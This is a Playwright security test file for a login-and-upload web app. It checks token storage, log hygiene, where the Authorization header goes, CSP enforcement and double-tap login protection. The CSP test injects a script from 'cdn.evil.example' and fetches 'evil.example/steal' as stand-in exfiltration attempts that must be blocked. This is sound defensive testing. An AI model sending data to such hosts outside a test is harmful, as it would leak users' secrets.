// The security defaults in the browser: where the token is kept, what the console shows, which
// requests carry "Authorization", and what the Content-Security-Policy lets through.
import { expect, test, type Page } from '@playwright/test';
import { openApp, settled } from './support';

/**
 * Compared with `URL.origin`, which is scheme, host and port without a closing slash; a slash
 * added here would make every comparison fail.
 */
const API_ORIGIN = 'http://test-api.veltrum.example:1443';
const MOBILE = '13800138000';
const SMS_CODE = '123456';
/**
 * Gives "sample-token-13800138000". The checks look for this exact text, so it has to stay equal
 * to what the sample login hands out.
 */
const TOKEN = `sample-token-${MOBILE}`;

interface SeenRequest {
  url: URL;
  authorization: string | undefined;
}

/**
 * Call before the page opens, as earlier requests are not replayed. The returned array is live and
 * keeps growing while the page runs.
 */
function watchRequests(page: Page): SeenRequest[] {
  const seen: SeenRequest[] = [];
  page.on('request', (r) => {
    // The headers the page set (what "Authorization" is); the browser's own come later.
    seen.push({ url: new URL(r.url()), authorization: r.headers()['authorization'] });
  });
  return seen;
}

/** Every console line and uncaught error, and every CSP violation the page reports. */
async function watchOutput(page: Page): Promise<string[]> {
  const lines: string[] = [];
  page.on('console', (m) => lines.push(`${m.type()}: ${m.text()}`));
  page.on('pageerror', (e) => lines.push(`pageerror: ${e.message}`));
  // An init script runs in each document created after this call, before the page's own scripts.
  // It therefore has to be in place before the app opens, and it also covers the document after a
  // reload. The violation goes out through `console.error` and comes back through the listener
  // above as "error: csp-violation …", the prefix the tests search for.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      console.error(`csp-violation: ${e.violatedDirective} ${e.blockedURI}`);
    });
  });
  return lines;
}

/** Every stored entry of the page that holds `text`, as "where:key". */
async function storedWith(page: Page, text: string): Promise<string[]> {
  // The callback runs in the browser and cannot see the outer `text`, so it is handed in as `t`.
  return page.evaluate((t) => {
    const hits: string[] = [];
    for (const [name, store] of [
      ['local', localStorage],
      ['session', sessionStorage],
    ] as const) {
      for (let i = 0; i < store.length; i++) {
        const key = store.key(i)!;
        // Key and value are both searched, but an entry counts once even if both hold the text, so
        // the number of hits is the number of entries.
        if ((store.getItem(key) ?? '').includes(t) || key.includes(t)) hits.push(`${name}:${key}`);
      }
    }
    if (document.cookie.includes(t)) hits.push('cookie');
    return hits;
  }, text);
}

test('a whole journey keeps the token in the secure store, out of the log, and at home', async ({
  page,
}) => {
  const output = await watchOutput(page);
  const requests = watchRequests(page);
  await openApp(page);
  // The chat sign has no sample reply; refused at once, so the login does not wait on the network.
  await page.evaluate(() =>
    window.__sampleFaults!.inject('/im-service/user/refreshSign/', 'refusal'),
  );
  await page.getByRole('button', { name: '同意并继续' }).click();
  await page.getByPlaceholder('请输入手机号').fill(MOBILE);
  await page.getByPlaceholder('请输入图形验证码').fill('8888');
  await page.getByTestId('getVerificationCode').click();
  await expect(page.getByTestId('getVerificationCode')).toContainText('s）');
  await page.getByPlaceholder('请输入手机验证码').fill(SMS_CODE);
  await page.getByTestId('login-button').click();
  // The login page leaving is the sign that the login went through; before that an empty store
  // would prove nothing.
  await expect(page.locator('.nav-page[data-route="login"]')).toHaveCount(0);

  // The token: in the secure store's entry only (a browser keeps that in local storage).
  await expect.poll(() => storedWith(page, TOKEN)).toHaveLength(1);
  // Exactly one hit is certain here. Its "where:key" text is kept to compare with the store after
  // the reload.
  const [where] = await storedWith(page, TOKEN);
  expect(where).toMatch(/^local:.*kAccessToken$/);
  // The user record is stored as well, so the single token hit is not owed to a store that holds
  // nothing else.
  const user = await page.evaluate(() =>
    Object.keys(localStorage).find((k) => k.endsWith('kUser')),
  );
  expect(user).toBeDefined();

  // An upload to the storage bucket: the batch upload of case documents.
  await page.evaluate(() => void window.__sample!.navigator.pushNamed('/batchUploadCaseDocuments'));
  await page.getByText(/附件\s*上传/).click();
  const dialog = page.getByRole('dialog', { name: '附件上传' });
  const chooser = page.waitForEvent('filechooser');
  await dialog.getByText('点击选择上传文件').click();
  await (
    await chooser
  ).setFiles({ name: '四月材料.zip', mimeType: 'application/zip', buffer: Buffer.from('PK') });
  await dialog.getByText('上传', { exact: true }).click();
  await expect(page.getByText('已上传')).toBeVisible();

  // A restart renews the login silently with the stored token.
  const renewed = page.waitForRequest((r) => r.url().includes('/employeeAppI/fastLogin'));
  await page.reload();
  await renewed;
  // Still the same single entry: renewing the login has neither moved the token nor left a second
  // copy.
  await expect.poll(() => storedWith(page, TOKEN)).toEqual([where]);

  // A copy, because the listener goes on adding to `requests`; all checks below then judge the
  // same list.
  const seen = [...requests];
  const own = new URL(page.url()).origin;
  const outside = seen.filter((r) => r.url.origin !== API_ORIGIN && r.url.origin !== own);
  // Proves that the upload really left for another host. Without it the loop below could pass with
  // no outside request to judge.
  expect(outside.map((r) => r.url.host)).toContain('oss.sample.example');
  for (const r of seen) {
    // Only the API is skipped, so requests to the app's own origin must go without the header too.
    if (r.url.origin === API_ORIGIN) continue;
    // The address stands on both sides so that a failure names the request that carried the
    // header.
    expect({ url: r.url.href, authorization: r.authorization }).toEqual({
      url: r.url.href,
      authorization: undefined,
    });
  }
  const withToken = seen.filter((r) => r.authorization === TOKEN);
  // `every` is true for an empty list, so at least one request with the token is required first.
  expect(withToken.length).toBeGreaterThan(0);
  expect(withToken.every((r) => r.url.origin === API_ORIGIN)).toBe(true);

  // The debug log is on in this build, and it names neither the token nor the SMS code.
  expect(output.some((l) => l.startsWith('debug: '))).toBe(true);
  // Page listeners outlive a reload, so these lines cover the login, the upload and the silent
  // renewal alike.
  for (const line of output) {
    expect(line).not.toContain(TOKEN);
    expect(line).not.toContain(SMS_CODE);
    expect(line).not.toMatch(/^error: csp-violation/);
  }
});

test('the Content-Security-Policy refuses outside and inline scripts and outside hosts', async ({
  page,
}) => {
  const output = await watchOutput(page);
  await openApp(page);
  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { inline?: number; outside?: number };
    const inline = document.createElement('script');
    // An inline script runs at the moment it is appended. If the policy let it through, `w.inline`
    // would be 1 by the time the outcome is read.
    inline.textContent = 'window.inline = 1';
    document.head.appendChild(inline);
    const outside = document.createElement('script');
    outside.src = 'https://cdn.evil.example/x.js';
    document.head.appendChild(outside);
    let fetched = 'sent';
    try {
      // A refused fetch rejects, but so does a plain network failure. The violation line with this
      // address, checked at the end, tells the two apart.
      await fetch('https://evil.example/steal?t=1');
    } catch {
      fetched = 'refused';
    }
    // The counter-check: the API must still answer 200, so a policy that blocked everything would
    // fail here.
    const api = await fetch(
      'http://test-api.veltrum.example:1443/api/user-service/employeeAppI/getImgCode',
      {
        method: 'POST',
      },
    ).then((r) => r.status);
    // Gives the violation events time to reach the console, since `output` is read once below,
    // without polling.
    await new Promise((r) => setTimeout(r, 100));
    return { inline: w.inline, outside: w.outside, fetched, api };
  });
  expect(outcome).toEqual({ inline: undefined, outside: undefined, fetched: 'refused', api: 200 });
  const violations = output.filter((l) => l.startsWith('error: csp-violation'));
  // The dot does not cross line breaks, so the directive and "inline" have to stand in the same
  // violation line.
  expect(violations.join('\n')).toMatch(/script-src.*inline/);
  expect(violations.join('\n')).toContain('https://cdn.evil.example/x.js');
  expect(violations.join('\n')).toContain('https://evil.example/steal');
});

test('the web view shows its failure view for an address the policy refuses to frame', async ({
  page,
}) => {
  await openApp(page);
  await page.evaluate(
    () =>
      void window.__sample!.navigator.pushNamed('/webview', {
        url: 'https://evil.example/page.html',
      }),
  );
  const web = page.locator('.nav-page[data-route="/webview"]');
  await expect(web.getByText('页面加载失败，请检查网络后重试')).toBeVisible();
  // `toBeHidden` accepts a frame that is invisible as well as one that is not in the page at all.
  await expect(web.getByTestId('webview-frame')).toBeHidden();
  await settled(page);
  await page.screenshot({ path: '/tmp/files/webview-refused.png' });
  // More than one element may read "返回"; `last()` takes the final one in document order, where
  // several matches would make the click throw.
  await web.getByText('返回', { exact: true }).last().click();
  await expect(web).toHaveCount(0);
});

test('a burst of ten taps on 登录 sends one login request', async ({ page }) => {
  const logins: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('/employeeAppI/loginWithCode')) logins.push(r.url());
  });
  await openApp(page);
  // Injected before the login for the same reason as in the journey above; it needs the opened
  // app, which provides `__sampleFaults`.
  await page.evaluate(() =>
    window.__sampleFaults!.inject('/im-service/user/refreshSign/', 'refusal'),
  );
  await page.getByRole('button', { name: '同意并继续' }).click();
  await page.getByPlaceholder('请输入手机号').fill(MOBILE);
  await page.getByPlaceholder('请输入图形验证码').fill('8888');
  await page.getByTestId('getVerificationCode').click();
  await expect(page.getByTestId('getVerificationCode')).toContainText('s）');
  await page.getByPlaceholder('请输入手机验证码').fill(SMS_CODE);
  // All ten in one task: no render can come between them.
  await page.getByTestId('login-button').evaluate((button: HTMLElement) => {
    // `click()` runs the handlers before it returns, so the ten follow each other directly. A
    // button disabled by the next render would come too late; the first tap itself has to block
    // the other nine.
    for (let i = 0; i < 10; i++) button.click();
  });
  await expect(page.locator('.nav-page[data-route="login"]')).toHaveCount(0);
  // Counted after the login page has gone, so the one request is also the one that logged in;
  // neither 0 nor 10 would pass.
  expect(logins).toHaveLength(1);
});
